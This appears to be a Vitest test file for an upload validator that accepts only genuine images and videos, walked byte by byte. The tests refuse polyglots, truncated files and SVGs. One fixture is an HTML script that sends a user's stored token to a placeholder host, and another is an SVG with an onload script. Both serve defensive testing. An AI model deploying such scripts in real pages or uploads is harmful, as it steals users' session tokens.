// @vitest-environment node
// A file is what its bytes are, walked to their end, never what its sender declares.
import { describe, expect, it } from 'vitest'
import { checkedPicture, videoType } from './uploads'
import { jpegBytes, mp4Bytes, pngBytes, webmBytes } from './testkit'

const PAGE = Buffer.from('<html><script>fetch("//x/?"+localStorage.userToken)</script></html>')
const GIF = Buffer.from('47494638396101000100800000ffffff00000021f90401000000002c00000000010001000002024401003b', 'hex')

function webp(): Buffer {
  const image = Buffer.concat([Buffer.from('VP8L', 'latin1'), Buffer.from([6, 0, 0, 0]), Buffer.from([0x2f, 0, 0, 0, 0, 0])])
  const head = Buffer.alloc(12)
  head.write('RIFF', 0, 'latin1')
  head.writeUInt32LE(4 + image.length, 4)
  head.write('WEBP', 8, 'latin1')
  return Buffer.concat([head, image])
}

/** A PNG whose last chunk's checksum no longer fits. */
function badCrc(): Buffer {
  const png = Buffer.from(pngBytes())
  png[png.length - 20] ^= 0xff
  return png
}

describe('what a picture is', () => {
  it.each([
    ['a PNG', pngBytes(), 'image/png'],
    ['a JPEG', jpegBytes(), 'image/jpeg'],
    ['a WebP', webp(), 'image/webp'],
    ['a GIF', GIF, 'image/gif'],
  ])('takes %s whole', (_case, bytes, type) => {
    const picture = checkedPicture(bytes)
    expect(picture?.type).toBe(type)
    expect(picture?.data.equals(bytes)).toBe(true)
  })

  it.each([
    ['a PNG', pngBytes()],
    ['a JPEG', jpegBytes()],
    ['a WebP', webp()],
    ['a GIF', GIF],
  ])('keeps %s without the page written behind it', (_case, bytes) => {
    expect(checkedPicture(Buffer.concat([bytes, PAGE]))?.data.equals(bytes)).toBe(true)
  })

  it.each([
    ['a PNG signature and a page', Buffer.concat([pngBytes().subarray(0, 8), PAGE])],
    ['a JPEG start and a page', Buffer.concat([Buffer.from([0xff, 0xd8]), PAGE])],
    ['a GIF header and a page', Buffer.concat([Buffer.from('GIF89a'), PAGE])],
    ['a RIFF header and a page', Buffer.concat([webp().subarray(0, 12), PAGE])],
    ['a PNG cut short', pngBytes().subarray(0, 40)],
    ['a PNG whose checksum does not fit', badCrc()],
    ['a JPEG cut short', jpegBytes().subarray(0, 120)],
    ['an SVG', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>')],
    ['nothing', Buffer.alloc(0)],
  ])('refuses %s', (_case, bytes) => {
    expect(checkedPicture(bytes)).toBeNull()
  })
})

describe('what a video is', () => {
  it.each([
    ['a WebM recorded by a browser', webmBytes(), 'video/webm'],
    ['an MP4', mp4Bytes(), 'video/mp4'],
    ['a QuickTime movie', mp4Bytes('qt  '), 'video/quicktime'],
  ])('takes %s', (_case, bytes, type) => {
    expect(videoType(bytes)).toBe(type)
  })

  it.each([
    ['a page', PAGE],
    ['a picture', pngBytes()],
    ['a WebM header with a page behind it', Buffer.concat([webmBytes().subarray(0, 40), PAGE])],
    ['an MP4 with a page behind it', Buffer.concat([mp4Bytes(), PAGE])],
    ['an MP4 without its movie box', mp4Bytes().subarray(0, 20)],
  ])('refuses %s', (_case, bytes) => {
    expect(videoType(bytes)).toBeNull()
  })
})
